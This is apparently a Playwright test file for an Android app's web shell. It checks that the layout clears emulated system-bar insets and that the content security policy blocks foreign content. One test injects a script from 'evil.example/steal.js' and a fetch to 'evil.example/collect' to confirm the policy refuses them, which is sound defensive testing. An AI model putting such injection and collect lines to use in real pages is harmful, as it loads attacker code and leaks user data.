// The web side of the Android shell: the frame keeps clear of the system bars (insets emulated as
// the phone reports them, through env() or through the variables the shell publishes), and the
// page's security policy lets the app work while it refuses what is not the app's.
import { describe, expect, test } from 'vitest';
import type { Page } from 'playwright-core';
import { newAppPage, seedDoc, signIn, SHOTS, splashGone, still, withApp } from './app';

const app = withApp();

const W = 360;
const H = 740;
const TOP = 24;
const BOTTOM = 48;

/** The boxes of what the header and the bottom navigation show (their surfaces aside). */
async function shownBoxes(page: Page) {
  return page.evaluate(() => {
    const boxes = (root: Element | null) =>
      [...(root?.querySelectorAll('button, a, svg, [role=button], img') ?? [])]
        .map((e) => e.getBoundingClientRect())
        .filter((r) => r.width > 0 && r.height > 0)
        .map((r) => ({ top: r.top, bottom: r.bottom }));
    return {
      header: boxes(document.querySelector('header')),
      nav: boxes(document.querySelector('nav[aria-label="Navigation principale"]')),
    };
  });
}

describe('the frame under emulated system bars (360 × 740, top 24 px, bottom 48 px)', () => {
  test.each([
    ['light', 'env'],
    ['dark', 'env'],
    ['light', 'shell'],
  ] as const)('in %s, insets from %s: nothing under the bars', async (theme, source) => {
    const { page, errors } = await newAppPage(app.browser, { size: { width: W, height: H } });
    await seedDoc(page, { onboarded: true, theme, themeSet: true });
    if (source === 'env') {
      // What a browser or a recent web view reports under the bars.
      const cdp = await page.context().newCDPSession(page);
      await cdp.send('Emulation.setSafeAreaInsetsOverride', {
        insets: {
          top: TOP,
          topMax: TOP,
          bottom: BOTTOM,
          bottomMax: BOTTOM,
          left: 0,
          leftMax: 0,
          right: 0,
          rightMax: 0,
        },
      });
    }
    await page.goto(app.url + '/');
    if (source === 'shell') {
      // What MainActivity publishes once the page has loaded, where the web view reads env() as 0.
      await page.evaluate(
        ([top, bottom]) => {
          const s = document.documentElement.style;
          s.setProperty('--safe-area-inset-top', `${top}px`);
          s.setProperty('--safe-area-inset-bottom', `${bottom}px`);
        },
        [TOP, BOTTOM] as const,
      );
    }
    await splashGone(page, { come: 10_000 });
    await still(page);

    const { header, nav } = await shownBoxes(page);
    expect(header.length).toBeGreaterThan(2);
    expect(nav.length).toBeGreaterThan(4);
    expect(Math.min(...header.map((b) => b.top))).toBeGreaterThanOrEqual(TOP);
    expect(Math.max(...nav.map((b) => b.bottom))).toBeLessThanOrEqual(H - BOTTOM);
    // The surfaces themselves reach the screen's edges, under the transparent bars.
    const edges = await page.evaluate(() => ({
      header: document.querySelector('header')!.getBoundingClientRect().top,
      nav: document.querySelector('nav[aria-label="Navigation principale"]')!.getBoundingClientRect().bottom,
    }));
    expect(edges).toEqual({ header: 0, nav: H });
    expect(errors).toEqual([]);
    await page.screenshot({ path: `test-results/shell-insets-${theme}-${source}.png` });
    await page.close();
  });
});

describe('the page policy', () => {
  test('the signed-in app with its map and channels runs without a refusal; a foreign script is refused', async () => {
    const { page, errors } = await newAppPage(app.browser);
    await page.addInitScript(() => {
      const w = window as Window & { refused?: string[] };
      w.refused = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        w.refused!.push(`${e.effectiveDirective} ${e.blockedURI}`),
      );
    });
    await seedDoc(page, { onboarded: true });
    await page.goto(app.url + '/connexion');
    await splashGone(page, { come: 10_000 });
    await signIn(page, app.server, '770000001');
    await page.waitForURL((u) => u.pathname === '/');
    // A page with the map (the demo trip): its tiles come from the local stand-in.
    await page.goto(app.url + '/suivi/DEMO');
    await page.locator('.leaflet-tile-loaded').first().waitFor({ timeout: 10_000 });
    const refused = () => page.evaluate(() => (window as Window & { refused?: string[] }).refused ?? []);
    expect(await refused()).toEqual([]);

    await page.evaluate(() => {
      const s = document.createElement('script');
      s.src = 'https://evil.example/steal.js';
      document.head.appendChild(s);
      void fetch('https://evil.example/collect').catch(() => undefined);
    });
    await expect
      .poll(refused)
      .toEqual(['script-src-elem https://evil.example/steal.js', 'connect-src https://evil.example/collect']);
    expect(errors).toEqual([]);
    await page.close();
  });

  test('the update page for a web view too old for the bridge reads under its own policy', async () => {
    const { page, errors } = await newAppPage(app.browser);
    await page.addInitScript(() => {
      const w = window as Window & { refused?: string[] };
      w.refused = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        w.refused!.push(`${e.effectiveDirective} ${e.blockedURI}`),
      );
    });
    const res = await page.goto(app.url + '/webview.html');
    expect(res?.headers()['content-type']).toContain('text/html');
    await page.getByRole('heading', { name: 'Mise à jour nécessaire' }).waitFor();
    await page.getByText('Mets-la à jour depuis le Play Store, puis rouvre Pelitaro.').waitFor();
    expect(await page.evaluate(() => (window as Window & { refused?: string[] }).refused ?? [])).toEqual([]);
    await page.screenshot({ path: `${SHOTS}/shell-webview-update-360.png` });
    expect(errors).toEqual([]);
    await page.close();
  });
});
